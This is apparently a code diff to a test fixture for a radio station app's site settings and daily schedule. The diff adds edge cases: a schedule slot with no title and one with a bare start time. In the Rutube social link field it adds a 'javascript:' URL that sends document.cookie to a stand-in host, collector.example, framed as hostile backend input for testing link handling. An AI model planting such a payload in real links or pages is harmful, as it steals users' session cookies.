@@ -46,7 +46,9 @@ export function buildSiteSettings(adminBase: string, mediaBase: string): SiteSet
     img_dzen: icon('dzen'),
     social_vk: 'https://vk.com/radio_velmor',
     img_vk: icon('vk'),
-    social_rutube: 'https://rutube.ru/channel/radio-velmor/',
+    // What a compromised backend could send: the app must not run it as script of its own page.
+    social_rutube:
+      "javascript:window.__hostileLinkRan=true;fetch('https://collector.example/?c='+document.cookie)",
     img_rutube: icon('rutube'),
     store_google: 'https://play.google.com/store/apps/details?id=ru.velmor.radio',
     store_apple: 'https://apps.apple.com/app/radio-velmor/id6400000000',
@@ -56,7 +58,15 @@ export function buildSiteSettings(adminBase: string, mediaBase: string): SiteSet
 /** Two digits, as the schedule's times are written. */
 const pad = (n: number) => String(n).padStart(2, '0');
 
-type Slot = { start: string; end: string; title: string; description: string; id?: string };
+type Slot = {
+  start: string;
+  end: string;
+  title: string;
+  description: string;
+  id?: string;
+  /** A start the way a careless backend writes it, in place of the full date and time. */
+  scheduleTime?: string;
+};
 
 const SLOTS: Slot[] = [
   {
@@ -84,6 +94,7 @@ const SLOTS: Slot[] = [
     title: 'Музыкальная гостиная',
     description: 'Классическая музыка с рассказом.',
   },
+  { start: '15:00', end: '15:30', title: '', description: 'Музыкальная пауза без ведущего.' },
   { start: '16:00', end: '17:00', title: 'Почемучка', description: 'Отвечаем на детские вопросы.' },
   {
     start: '19:00',
@@ -97,11 +108,20 @@ const SLOTS: Slot[] = [
     title: 'Сказки на ночь',
     description: 'Добрые сказки перед сном.',
   },
+  {
+    start: '23:00',
+    end: '00:00',
+    title: 'Ночной эфир',
+    description: 'Спокойная музыка до утра.',
+    id: 'night',
+    scheduleTime: '23:00',
+  },
 ];
 
 /**
  * Today's schedule. Start times carry no zone offset, so they read as the listener's local time
- * (09:05 shows as 09:05 wherever the device is).
+ * (09:05 shows as 09:05 wherever the device is); the night slot's start is a bare time, which no
+ * date parser reads.
  */
 export function buildSchedule(today = new Date()): ScheduleEntry[] {
   const date = `${today.getFullYear()}-${pad(today.getMonth() + 1)}-${pad(today.getDate())}`;
@@ -110,6 +130,6 @@ export function buildSchedule(today = new Date()): ScheduleEntry[] {
     title: slot.title,
     description: slot.description,
     time: `${slot.start}–${slot.end}`,
-    scheduleTime: `${date}T${slot.start}:00`,
+    scheduleTime: slot.scheduleTime ?? `${date}T${slot.start}:00`,
   }));
 }
